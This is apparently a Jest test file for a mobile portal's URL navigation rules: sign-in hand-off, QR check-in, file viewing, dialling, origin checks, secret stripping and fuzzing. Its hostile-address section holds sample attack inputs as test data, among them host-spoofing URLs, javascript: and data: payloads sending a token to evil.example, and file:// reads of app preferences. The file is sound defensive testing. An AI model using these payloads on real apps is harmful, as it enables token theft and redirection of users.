import {
  decideFrameNavigation,
  decidePortalNavigation,
  decodeLeniently,
  type PortalDecision,
  type PortalEffect,
  type PortalUrls,
  withoutSecrets,
} from './portal-url-rules';

const urls: PortalUrls = {
  apiBaseUrl: 'https://api.willow.test',
  portalBaseUrl: 'https://portal.willow.test',
  adminPortalBaseUrl: 'https://admin.willow.test',
  ssoBaseUrl: 'https://sso.willow.test',
};

// The web preview: one origin, the base URLs as path prefixes of it.
const previewUrls: PortalUrls = {
  apiBaseUrl: 'http://127.0.0.1:8080',
  portalBaseUrl: 'http://127.0.0.1:8080/portal',
  adminPortalBaseUrl: 'http://127.0.0.1:8080/admin',
  ssoBaseUrl: 'http://127.0.0.1:8080/sso',
};

const P = urls.portalBaseUrl;
const A = urls.adminPortalBaseUrl;
const API = urls.apiBaseUrl;

const ALLOW: PortalDecision = { allow: true, effect: null };
const CANCEL: PortalDecision = { allow: false, effect: null };
const cancelWith = (effect: PortalEffect): PortalDecision => ({ allow: false, effect });

const qrScan = (
  meetingID: string,
  meetingName: string,
  isCheckinPermission: boolean,
  deviceCode: string,
  memberAdminFlg: boolean,
): PortalDecision =>
  cancelWith({
    kind: 'openQrScan',
    meetingID,
    meetingName,
    isCheckinPermission,
    deviceCode,
    memberAdminFlg,
  });

function expectDecision(address: string, expected: PortalDecision, with_: PortalUrls = urls): void {
  expect(decidePortalNavigation(address, with_)).toEqual(expected);
}

describe('rule 0: the sign-in hand-off', () => {
  test.each<[string, PortalDecision]>([
    [
      `${P}/login?userName=daibieu01&password=Demo@2026`,
      cancelWith({ kind: 'signIn', userName: 'daibieu01', password: 'Demo@2026' }),
    ],
    // Used as they stand: no percent-decoding.
    [
      `${P}/login?userName=a%20b&password=p%26q`,
      cancelWith({ kind: 'signIn', userName: 'a%20b', password: 'p%26q' }),
    ],
    [
      `${P}/login?userName=u&password=p&device=mobile`,
      cancelWith({ kind: 'signIn', userName: 'u', password: 'p' }),
    ],
    [`${P}/login?a&b`, cancelWith({ kind: 'signIn', userName: 'a', password: 'b' })],
    // Both markers are removed wherever they stand.
    [
      `${P}/login?userName=userName=x&password=password=y`,
      cancelWith({ kind: 'signIn', userName: 'x', password: 'y' }),
    ],
    [`${P}/login?userName=&password=`, cancelWith({ kind: 'signIn', userName: '', password: '' })],
    // No later rule is tried, even when the address also looks like a picture or a document.
    [
      `${P}/login?userName=u&password=p.png`,
      cancelWith({ kind: 'signIn', userName: 'u', password: 'p.png' }),
    ],
    [
      `${P}/login?userName=u&password=/qrscan/meetingID=1`,
      cancelWith({ kind: 'signIn', userName: 'u', password: '/qrscan/meetingID=1' }),
    ],
    // Fewer than two pieces: nobody is signed in, and the navigation is still cancelled.
    [`${P}/login?`, CANCEL],
    [`${P}/login?userName=onlyname`, CANCEL],
    [`${P}/login?x.jpg`, CANCEL],
  ])('%s', (address, expected) => expectDecision(address, expected));

  test('the prefix is compared as text: another host or case is not a hand-off', () => {
    expect(decidePortalNavigation(`${API}/login?userName=u&password=p`, urls)).toEqual(ALLOW);
    expect(decidePortalNavigation(`${P}/Login?userName=u&password=p`, urls)).toEqual(ALLOW);
  });
});

describe('rules 1 to 3: closing the page', () => {
  test.each<[string, PortalDecision]>([
    [`${P}/`, cancelWith({ kind: 'close' })],
    [`${P}/setting-page`, cancelWith({ kind: 'close' })],
    [`${A}/#/login`, cancelWith({ kind: 'close' })],
    // Exact equality: the same address with a query or anything more loads.
    [`${P}/?userName=u&token=t&device=mobile`, ALLOW],
    [`${P}/setting-page?x=1`, ALLOW],
    [`${A}/#/login?next=1`, ALLOW],
    [`${A}/`, ALLOW],
    [P, ALLOW],
  ])('%s', (address, expected) => expectDecision(address, expected));

  test.each([
    `${previewUrls.portalBaseUrl}/`,
    `${previewUrls.portalBaseUrl}/setting-page`,
    `${previewUrls.adminPortalBaseUrl}/#/login`,
  ])('the preview layout closes on %s', (address) =>
    expectDecision(address, cancelWith({ kind: 'close' }), previewUrls),
  );
});

describe('rule 4: the QR check-in address', () => {
  const qr = `${P}/qrscan/meetingID=M-01&meetingNm=Phi%C3%AAn%20khai%20m%E1%BA%A1c&isCheckinPermission=true&deviceCode=DEV-9&memberAdminFlg=false`;

  test.each<[string, PortalDecision]>([
    [qr, qrScan('M-01', 'Phiên khai mạc', true, 'DEV-9', false)],
    // Only "true" is true.
    [
      qr.replace('isCheckinPermission=true', 'isCheckinPermission=True'),
      qrScan('M-01', 'Phiên khai mạc', false, 'DEV-9', false),
    ],
    [
      qr.replace('memberAdminFlg=false', 'memberAdminFlg=true'),
      qrScan('M-01', 'Phiên khai mạc', true, 'DEV-9', true),
    ],
    // An "&" in the decoded name: the last three still come from the end; the name ends at it.
    [
      `${P}/qrscan/meetingID=7&meetingNm=A%26B%20h%E1%BB%8Dp&isCheckinPermission=false&deviceCode=D1&memberAdminFlg=true`,
      qrScan('7', 'A', false, 'D1', true),
    ],
    // A malformed escape does not break the reading.
    [
      `${P}/qrscan/meetingID=5&meetingNm=100%&isCheckinPermission=true&deviceCode=X&memberAdminFlg=true`,
      qrScan('5', '100%', true, 'X', true),
    ],
    // Missing pieces read as "" and false.
    [`${P}/qrscan/meetingID=9`, qrScan('9', '', false, '', false)],
    // Rule 4 comes before the picture rule.
    [
      `${P}/qrscan/meetingID=1&meetingNm=a.png&isCheckinPermission=true&deviceCode=d&memberAdminFlg=false`,
      qrScan('1', 'a.png', true, 'd', false),
    ],
  ])('%s', (address, expected) => expectDecision(address, expected));
});

describe('rules 5 and 6: the login screen', () => {
  test.each<[string, PortalDecision]>([
    [`${P}/mobile-login`, cancelWith({ kind: 'openLogin' })],
    [`${API}/account/mobile-login?from=portal`, cancelWith({ kind: 'openLogin' })],
    [`${P}/login`, cancelWith({ kind: 'sessionExpired' })],
    // Not equal to the sign-in page: loads.
    [`${P}/login#again`, ALLOW],
    [`${P}/login/help`, ALLOW],
  ])('%s', (address, expected) => expectDecision(address, expected));
});

describe('rules 7 and 8: pictures and documents', () => {
  test.each<[string, PortalDecision]>([
    [
      `${API}/Upload/Gallery/hoi-truong.jpg`,
      cancelWith({ kind: 'openImage', url: `${API}/Upload/Gallery/hoi-truong.jpg` }),
    ],
    // The extension test ignores case.
    [`${API}/Upload/ANH.JPG`, cancelWith({ kind: 'openImage', url: `${API}/Upload/ANH.JPG` })],
    ...['.jpeg', '.png', '.webp', '.gif', '.avif', '.svg'].map((ext): [string, PortalDecision] => [
      `${P}/media/x${ext}`,
      cancelWith({ kind: 'openImage', url: `${P}/media/x${ext}` }),
    ]),
    // Foreign pictures are shown too, without our secrets in their address.
    [
      'https://cdn.example.org/p.png',
      cancelWith({ kind: 'openImage', url: 'https://cdn.example.org/p.png' }),
    ],
    [
      'https://cdn.example.org/p?token=T&f=.png',
      cancelWith({ kind: 'openImage', url: 'https://cdn.example.org/p?f=.png' }),
    ],
    // Our own servers keep their address as it is.
    [
      `${API}/img?token=T&f=.png`,
      cancelWith({ kind: 'openImage', url: `${API}/img?token=T&f=.png` }),
    ],
    // A query after the extension: no longer a picture; it loads on our own servers.
    [`${API}/Upload/a.png?v=2`, ALLOW],
    [
      `${API}/Upload/Documents/bao-cao.pdf`,
      cancelWith({ kind: 'openDocument', url: `${API}/Upload/Documents/bao-cao.pdf` }),
    ],
    ...['.doc', '.DOCX', '.xls', '.XLSX', '.csv', '.PDF'].map((ext): [string, PortalDecision] => [
      `${API}/f/a${ext}`,
      cancelWith({ kind: 'openDocument', url: `${API}/f/a${ext}` }),
    ]),
    [
      'https://docs.example.org/a.pdf',
      cancelWith({ kind: 'openDocument', url: 'https://docs.example.org/a.pdf' }),
    ],
    // A query after ".pdf" falls to rules 10 and 11.
    [`${API}/Upload/bao-cao.pdf?download=1`, ALLOW],
    [
      'https://docs.example.org/a.pdf?x=1',
      cancelWith({ kind: 'openExternal', url: 'https://docs.example.org/a.pdf?x=1' }),
    ],
  ])('%s', (address, expected) => expectDecision(address, expected));
});

describe('rule 9: the dialler', () => {
  test.each<[string, PortalDecision]>([
    ['tel:02839301234', cancelWith({ kind: 'dial', url: 'tel:02839301234' })],
    ['tel:+84-28-3930-1234', cancelWith({ kind: 'dial', url: 'tel:+84-28-3930-1234' })],
    ['telprompt:0901', cancelWith({ kind: 'dial', url: 'telprompt:0901' })],
    // "tel" is compared as text: upper case is any other address.
    ['TEL:0901', cancelWith({ kind: 'openExternal', url: 'TEL:0901' })],
  ])('%s', (address, expected) => expectDecision(address, expected));
});

describe('rules 10 and 11: inside or outside', () => {
  test.each([
    `${API}/api/KORULogin/LoginMobile`,
    `${urls.ssoBaseUrl}/sso/login`,
    `${A}/#/dashboard`,
    `${P}/meeting?meetingID=1&tabIndex=2&userName=u&token=t&device=mobile`,
    // Origins are compared after parsing: default port and case do not matter.
    'https://portal.willow.test:443/posts',
    'HTTPS://PORTAL.WILLOW.TEST/posts',
  ])('%s loads inside', (address) => expectDecision(address, ALLOW));

  test.each([
    `${previewUrls.apiBaseUrl}/sso/login`,
    `${previewUrls.portalBaseUrl}/notify?userName=u&token=t&device=mobile`,
    // In the preview every path of the one origin is ours.
    `${previewUrls.apiBaseUrl}/anything/else`,
  ])('the preview layout loads %s inside', (address) =>
    expectDecision(address, ALLOW, previewUrls),
  );

  test.each<[string, string]>([
    ['https://example.org/', 'https://example.org/'],
    // Another scheme or port is another origin.
    ['http://portal.willow.test/posts', 'http://portal.willow.test/posts'],
    ['https://portal.willow.test:8443/posts', 'https://portal.willow.test:8443/posts'],
    ['http://127.0.0.1:8081/portal/x', 'http://127.0.0.1:8081/portal/x'],
    ['mailto:bantochuc@example.org', 'mailto:bantochuc@example.org'],
    ['zalo://chat?phone=0901', 'zalo://chat?phone=0901'],
    // A host that merely begins with the portal's host.
    ['https://portal.willow.testing.example/', 'https://portal.willow.testing.example/'],
  ])('%s goes outside', (address, url) =>
    expectDecision(address, cancelWith({ kind: 'openExternal', url })),
  );
});

describe('hostile addresses', () => {
  const SECRET = 'S3CRET-T0KEN';
  const external = (url: string): PortalDecision => cancelWith({ kind: 'openExternal', url });

  test.each<[string, PortalDecision]>([
    // Hosts that begin with the portal's host.
    [
      `https://portal.willow.test.evil.example/page?userName=u&token=${SECRET}`,
      external('https://portal.willow.test.evil.example/page?userName=u'),
    ],
    [
      `https://portal.willow.testevil.example/?token=${SECRET}`,
      external('https://portal.willow.testevil.example/'),
    ],
    [
      `https://portal.willow.test%2eevil.example/?token=${SECRET}`,
      external('https://portal.willow.test%2eevil.example/'),
    ],
    // Userinfo tricks: the portal's host before an "@".
    [
      `https://portal.willow.test@evil.example/?token=${SECRET}`,
      external('https://portal.willow.test@evil.example/'),
    ],
    [
      `https://portal.willow.test:443@evil.example/x?token=${SECRET}`,
      external('https://portal.willow.test:443@evil.example/x'),
    ],
    [
      `https://user:pass@portal.willow.test/?token=${SECRET}`,
      external('https://user:pass@portal.willow.test/'),
    ],
    // Upper-case schemes.
    [
      `HTTPS://PORTAL.WILLOW.TEST.EVIL.EXAMPLE/?TOKEN=${SECRET}`,
      external('HTTPS://PORTAL.WILLOW.TEST.EVIL.EXAMPLE/'),
    ],
    [`JAVASCRIPT:alert(document.cookie)//?token=${SECRET}`, CANCEL],
    [`JavaScript:alert(1)//a.pdf?token=${SECRET}&x=.pdf`, CANCEL],
    // Scripts and local data are never opened, whatever they end with.
    [`javascript:fetch('https://evil.example/?t=${SECRET}')`, CANCEL],
    ['javascript:alert(1)//x.png', CANCEL],
    [`data:text/html,<script>location='https://evil.example/?${SECRET}'</script>`, CANCEL],
    ['data:image/svg+xml,<svg onload=alert(1)>.svg', CANCEL],
    [`file:///data/data/app/shared_prefs/prefs.xml?token=${SECRET}`, CANCEL],
    ['FILE:///etc/hosts.pdf', CANCEL],
    [`blob:${P}/0b7c-44`, CANCEL],
    ['intent://scan/#Intent;scheme=zxing;package=com.evil;end', CANCEL],
    ['about:blank', CANCEL],
    // "\" and blanks are read differently by different parsers: never trusted.
    [`https://portal.willow.test\\@evil.example/?token=${SECRET}`, CANCEL],
    ['https://evil.example\\.portal.willow.test/', CANCEL],
    [` ${P}/posts`, CANCEL],
    [`${P}/posts\n`, CANCEL],
    [`https://portal.willow.test\t.evil.example/?token=${SECRET}`, CANCEL],
    [`https://portal.willow.test\u3000evil.example/`, CANCEL],
    // Addresses that do not parse are never allowed.
    [`//evil.example/?token=${SECRET}`, CANCEL],
    ['https://', CANCEL],
    ['', CANCEL],
    // Secrets in the fragment or under another spelling are removed as well.
    [`https://evil.example/#token=${SECRET}`, external('https://evil.example/')],
    [`https://evil.example/#/cb?token=${SECRET}&x=1`, external('https://evil.example/#/cb?x=1')],
    [
      `https://evil.example/?to%6Ben=${SECRET}&password=${SECRET}&q=1`,
      external('https://evil.example/?q=1'),
    ],
    [`https:evil.example/?token=${SECRET}`, external('https:evil.example/')],
    // A downgrade to http is another origin.
    [`http://portal.willow.test/?token=${SECRET}`, external('http://portal.willow.test/')],
    [`tel:0901?token=${SECRET}`, cancelWith({ kind: 'dial', url: 'tel:0901' })],
  ])('%j is not loaded and does not leak the token', (address, expected) => {
    const decision = decidePortalNavigation(address, urls);
    expect(decision).toEqual(expected);
    expect(decision.allow).toBe(false);
    expect(JSON.stringify(decision)).not.toContain(SECRET);
  });
});

describe('withoutSecrets and decodeLeniently', () => {
  test.each([
    ['https://e.org/?a=1&token=t&b=2', 'https://e.org/?a=1&b=2'],
    ['https://e.org/?token=t', 'https://e.org/'],
    ['https://e.org/?Password=p#frag', 'https://e.org/#frag'],
    ['https://e.org/path', 'https://e.org/path'],
    ['https://e.org/?tokenish=1', 'https://e.org/?tokenish=1'],
  ])('withoutSecrets(%p) = %p', (address, expected) => {
    expect(withoutSecrets(address)).toBe(expected);
  });

  test.each([
    ['a%20b', 'a b'],
    ['100%', '100%'],
    ['%E1%BB%8D%ZZ%41', 'ọ%ZZA'],
    ['%E1%BB', '%E1%BB'],
  ])('decodeLeniently(%p) = %p', (text, expected) => {
    expect(decodeLeniently(text)).toBe(expected);
  });
});

describe('fuzzed addresses', () => {
  // A small seeded generator, so that a failure can be replayed.
  function mulberry32(seed: number): () => number {
    let state = seed >>> 0;
    return () => {
      state = (state + 0x6d2b79f5) >>> 0;
      let t = state;
      t = Math.imul(t ^ (t >>> 15), t | 1);
      t ^= t + Math.imul(t ^ (t >>> 7), t | 61);
      return ((t ^ (t >>> 14)) >>> 0) / 4294967296;
    };
  }

  const ALPHABET = 'abcxyzAZ09.-_~:/?#@[]!$&\'()*+,;=%\\ \t\n\u00a0ọđ\u3000<>"`{}|^';
  const FRAGMENTS = [
    'https://',
    'http://',
    'HTTPS://',
    'javascript:',
    'data:',
    'file://',
    'intent://',
    'tel:',
    'blob:',
    '//',
    'portal.willow.test',
    'api.willow.test',
    'admin.willow.test',
    'sso.willow.test',
    'evil.example',
    '@',
    ':443',
    ':8080',
    '\\',
    '%2e',
    '%40',
    '/login?',
    '/qrscan/meetingID=',
    '&',
    '?token=S',
    '#',
    '.png',
    '.pdf',
    '..',
    ' ',
  ];
  const SEEDS = [
    `${P}/`,
    `${P}/login?userName=a&password=b`,
    `${P}/login`,
    `${P}/posts?userName=u&token=t`,
    `${A}/#/login`,
    `${API}/Upload/a.jpg`,
    `${API}/Upload/a.pdf`,
    'tel:0901',
    'https://example.org/',
    'https://portal.willow.test@evil.example/',
    `${P}/qrscan/meetingID=1&meetingNm=x&isCheckinPermission=true&deviceCode=d&memberAdminFlg=true`,
  ];

  const ownOrigins = new Set(
    [urls.apiBaseUrl, urls.portalBaseUrl, urls.adminPortalBaseUrl, urls.ssoBaseUrl].map(
      (u) => new URL(u).origin,
    ),
  );
  const refusedScheme =
    /^\s*(javascript|vbscript|data|file|blob|about|content|intent|filesystem|view-source):/i;

  function randomAddress(rand: () => number): string {
    const pick = <T>(list: readonly T[]): T => list[Math.floor(rand() * list.length)] as T;
    const mode = rand();
    if (mode < 0.3) {
      let out = '';
      const length = Math.floor(rand() * 40);
      for (let i = 0; i < length; i++) out += pick([...ALPHABET]);
      return out;
    }
    if (mode < 0.6) {
      let out = '';
      const parts = 1 + Math.floor(rand() * 6);
      for (let i = 0; i < parts; i++) out += pick(FRAGMENTS);
      return out;
    }
    // Mutations of real addresses: insert, delete, replace, change case.
    let out = pick(SEEDS);
    const edits = 1 + Math.floor(rand() * 4);
    for (let i = 0; i < edits; i++) {
      const at = Math.floor(rand() * (out.length + 1));
      const op = rand();
      if (op < 0.35) out = out.slice(0, at) + pick(FRAGMENTS) + out.slice(at);
      else if (op < 0.55) out = out.slice(0, at) + out.slice(at + 1 + Math.floor(rand() * 4));
      else if (op < 0.8) out = out.slice(0, at) + pick([...ALPHABET]) + out.slice(at + 1);
      else out = rand() < 0.5 ? out.toUpperCase() : out.toLowerCase();
    }
    return out;
  }

  test('in a frame, random and mutated addresses take no action, and only http(s) or a blank frame loads', () => {
    const rand = mulberry32(20261221);
    for (let i = 0; i < 5000; i++) {
      const address = randomAddress(rand);
      const decision = decideFrameNavigation(address, false, urls);
      expect(decision.effect).toBeNull();
      if (decision.allow && !address.startsWith('about:'))
        expect(['http:', 'https:']).toContain(new URL(address).protocol);
    }
  });

  test('thousands of random and mutated addresses: no throw, nothing outside the four origins', () => {
    const rand = mulberry32(20260501);
    for (let i = 0; i < 20000; i++) {
      const address = randomAddress(rand);
      let decision: PortalDecision;
      try {
        decision = decidePortalNavigation(address, urls);
      } catch (error) {
        throw new Error(`decision threw for ${JSON.stringify(address)}: ${String(error)}`);
      }
      if (decision.allow) {
        expect({ address, effect: decision.effect }).toEqual({ address, effect: null });
        expect({ address, origin: ownOrigins.has(new URL(address).origin) }).toEqual({
          address,
          origin: true,
        });
      }
      const effect = decision.effect;
      if (
        effect &&
        (effect.kind === 'openExternal' ||
          effect.kind === 'openDocument' ||
          effect.kind === 'openImage')
      ) {
        expect({ address, refused: refusedScheme.test(effect.url) }).toEqual({
          address,
          refused: false,
        });
        expect(() => new URL(effect.url)).not.toThrow();
      }
    }
  });
});

describe('frames inside the page', () => {
  const signIn = `${P}/login?userName=daibieu01&password=bi-mat`;
  const qr = `${P}/qrscan/meetingID=M1&meetingNm=A&isCheckinPermission=true&deviceCode=D&memberAdminFlg=false`;
  // [address, decision in the page itself, decision in a frame]
  test.each<[string, PortalDecision, PortalDecision]>([
    [
      'https://www.youtube-nocookie.example/embed/abc',
      cancelWith({ kind: 'openExternal', url: 'https://www.youtube-nocookie.example/embed/abc' }),
      ALLOW,
    ],
    [
      'https://maps.example/embed?pb=1&token=x',
      cancelWith({ kind: 'openExternal', url: 'https://maps.example/embed?pb=1' }),
      ALLOW,
    ],
    [`${P}/posts`, ALLOW, ALLOW],
    [signIn, cancelWith({ kind: 'signIn', userName: 'daibieu01', password: 'bi-mat' }), ALLOW],
    [`${P}/`, cancelWith({ kind: 'close' }), ALLOW],
    [`${A}/#/login`, cancelWith({ kind: 'close' }), ALLOW],
    [qr, qrScan('M1', 'A', true, 'D', false), ALLOW],
    [`${P}/mobile-login`, cancelWith({ kind: 'openLogin' }), ALLOW],
    [`${P}/login`, cancelWith({ kind: 'sessionExpired' }), ALLOW],
    [`${API}/Upload/a.png`, cancelWith({ kind: 'openImage', url: `${API}/Upload/a.png` }), ALLOW],
    [
      'https://cdn.example/doc.pdf',
      cancelWith({ kind: 'openDocument', url: 'https://cdn.example/doc.pdf' }),
      ALLOW,
    ],
    ['tel:0283930', cancelWith({ kind: 'dial', url: 'tel:0283930' }), CANCEL],
    [
      'zalo://chat?phone=0901',
      cancelWith({ kind: 'openExternal', url: 'zalo://chat?phone=0901' }),
      CANCEL,
    ],
    ['intent://scan/#Intent;scheme=zxing;end', CANCEL, CANCEL],
    ['javascript:alert(1)', CANCEL, CANCEL],
    ['data:text/html,<b>x</b>', CANCEL, CANCEL],
    ['about:blank', CANCEL, ALLOW],
    ['about:srcdoc', CANCEL, ALLOW],
    ['https://evil.example/a b', CANCEL, CANCEL],
    ['not an address', CANCEL, CANCEL],
  ])('%s', (address, inPage, inFrame) => {
    expect(decideFrameNavigation(address, true, urls)).toEqual(inPage);
    expect(decideFrameNavigation(address, false, urls)).toEqual(inFrame);
  });
});
